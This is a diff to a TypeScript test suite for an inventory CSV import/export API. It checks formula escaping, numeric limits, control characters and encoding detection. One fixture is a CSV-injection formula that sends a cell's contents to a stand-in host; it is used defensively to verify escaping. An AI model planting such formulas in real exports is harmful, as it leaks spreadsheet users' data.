@@ -11,6 +11,13 @@ const preview = (csv: string, token = owner) =>
   s.request('POST', '/api/inventory/import/preview', { token, body: { csv } });
 const apply = (csv: string, token = owner) =>
   s.request('POST', '/api/inventory/import', { token, body: { csv } });
+/** The file itself as the request's body, as the screen sends it. */
+const sendFile = (path: string, bytes: Uint8Array, token = owner) =>
+  s.request('POST', `/api/inventory/import${path}`, {
+    token,
+    body: bytes,
+    headers: { 'content-type': 'text/csv' },
+  });
 const exported = async () => {
   const r = await s.request('GET', '/api/inventory/export', { token: owner });
   expect(r.status).toBe(200);
@@ -190,5 +197,108 @@ describe('catalogue export and import', () => {
     expect((await apply(csv, cashier)).status).toBe(403);
     expect((await s.request('GET', '/api/inventory/export', { token: cashier })).status).toBe(403);
     expect(catalogue()).toEqual([]);
+  });
+
+  it('writes cells a spreadsheet would run as formulas as text, and reads them back unchanged', async () => {
+    const names = [
+      '=HYPERLINK("http://x.example/?"&B2,"warranty")',
+      '+1 Screen',
+      '-Case',
+      '@SUM(A1:A9)',
+      "'Quoted already",
+      "'=still text",
+      "Plain 'quote' inside",
+    ];
+    for (const [i, name] of names.entries())
+      addProduct({ name, sku: i === 2 ? '-SKU' : `S${i}`, category: '=cat' });
+    const before = catalogue();
+    const csv = await exported();
+    const lines = csv.split('\r\n').slice(1, -1);
+    for (const line of lines) {
+      // Every cell that starts a formula starts with the quote instead.
+      for (const cell of line.split(',')) expect(cell.replace(/^"/, '')).not.toMatch(/^[=+\-@]/);
+    }
+    expect(csv).toContain("'=cat");
+    expect((await apply(csv)).body).toEqual({
+      success: true,
+      created: 0,
+      updated: 0,
+      unchanged: names.length,
+    });
+    expect(catalogue()).toEqual(before);
+    // A shop's own file with such names (no quotes added) is read as written.
+    s.db.exec('DELETE FROM products');
+    expect((await apply([HEADER, '@home,H1,,,5,1,,,', "'plain,H2,,,5,1,,,"].join('\n'))).status).toBe(200);
+    expect(catalogue().map((p) => p.name)).toEqual(["'plain", '@home']);
+  });
+
+  it.each([
+    ['1e308', 'Stock', 'Stock is too large'],
+    ['1e308', 'Cost Price', 'Cost price is too large'],
+    ['1e308', 'Sell Price', 'Sell price is too large'],
+    ['9007199254740993', 'Stock', 'Stock is too large'],
+    ['1000000000000.5', 'Sell Price', 'Sell price is too large'],
+    ['0x1F', 'Stock', 'Stock is not a number'],
+    ['0x1F', 'Sell Price', 'Sell price is not a number'],
+    ['Infinity', 'Cost Price', 'Cost price is not a number'],
+    ['1_000', 'Sell Price', 'Sell price is not a number'],
+  ])('refuses %s as %s, as entry by hand does', async (value, column, reason) => {
+    const csv = [`Name,${column}`, `Cable,${value}`].join('\n');
+    expect((await preview(csv)).body.refused).toEqual([{ line: 2, name: 'Cable', reason }]);
+    expect((await apply(csv)).status).toBe(400);
+    expect(catalogue()).toEqual([]);
+  });
+
+  it('takes the largest amounts entry by hand takes', async () => {
+    const csv = ['Name,Cost Price,Sell Price,Stock', 'Big,1000000000000,999999999999.99,1000000000000'].join(
+      '\n',
+    );
+    expect((await apply(csv)).status).toBe(200);
+    expect(catalogue()[0]).toMatchObject({ cost_price: 1e12, sell_price: 999999999999.99, stock_qty: 1e12 });
+  });
+
+  it.each([
+    ['a NUL in a name', 'Ca\u0000ble,A1', 'Name holds a control character'],
+    ['a bell in a SKU', 'Cable,A\u00071', 'SKU holds a control character'],
+    ['a tab in a name', '"Ca\tble",A1', 'Name holds a control character'],
+    ['a line break in a name', '"Ca\nble",A1', 'Name holds a control character'],
+  ])('refuses %s', async (_label, row, reason) => {
+    const r = await preview(['Name,SKU', row].join('\n'));
+    expect(r.body.refused).toEqual([expect.objectContaining({ reason })]);
+  });
+
+  /** "Name,Category" and a row in the encoding's bytes. */
+  const TEXT = 'Name,Category\r\nCafé crème,Accessoires\r\nNaïve — 5€,Überzug\r\n';
+  const utf16be = (text: string) => Buffer.from(text, 'utf16le').swap16();
+  it.each<[string, Uint8Array, string]>([
+    ['UTF-8', Buffer.from(TEXT, 'utf8'), 'UTF-8'],
+    ['UTF-8 with a BOM', Buffer.from(`\ufeff${TEXT}`, 'utf8'), 'UTF-8 with BOM'],
+    ['UTF-16LE with a BOM', Buffer.from(`\ufeff${TEXT}`, 'utf16le'), 'UTF-16LE'],
+    ['UTF-16LE without one', Buffer.from(TEXT, 'utf16le'), 'UTF-16LE'],
+    ['UTF-16BE with a BOM', utf16be(`\ufeff${TEXT}`), 'UTF-16BE'],
+    // Windows-1252: é 0xE9, è 0xE8, ï 0xEF, — 0x97, € 0x80, Ü 0xDC.
+    [
+      'Windows-1252',
+      Buffer.from(
+        TEXT.replace(
+          /[éèïÜ—€]/g,
+          (c) =>
+            `%${({ é: 'E9', è: 'E8', ï: 'EF', Ü: 'DC', '—': '97', '€': '80' } as Record<string, string>)[c]}`,
+        )
+          .split(/(%[0-9A-F]{2})/)
+          .flatMap((part) =>
+            part.startsWith('%') ? [Number.parseInt(part.slice(1), 16)] : [...Buffer.from(part, 'latin1')],
+          ),
+      ),
+      'Windows-1252',
+    ],
+  ])('reads a file in %s and says so', async (_label, bytes, encoding) => {
+    const r = await sendFile('/preview', bytes);
+    expect(r.body).toEqual({ created: 2, updated: 0, unchanged: 0, refused: [], encoding });
+    expect((await sendFile('', bytes)).body).toMatchObject({ success: true, created: 2, encoding });
+    expect(catalogue().map((p) => [p.name, p.category])).toEqual([
+      ['Café crème', 'Accessoires'],
+      ['Naïve — 5€', 'Überzug'],
+    ]);
   });
 });
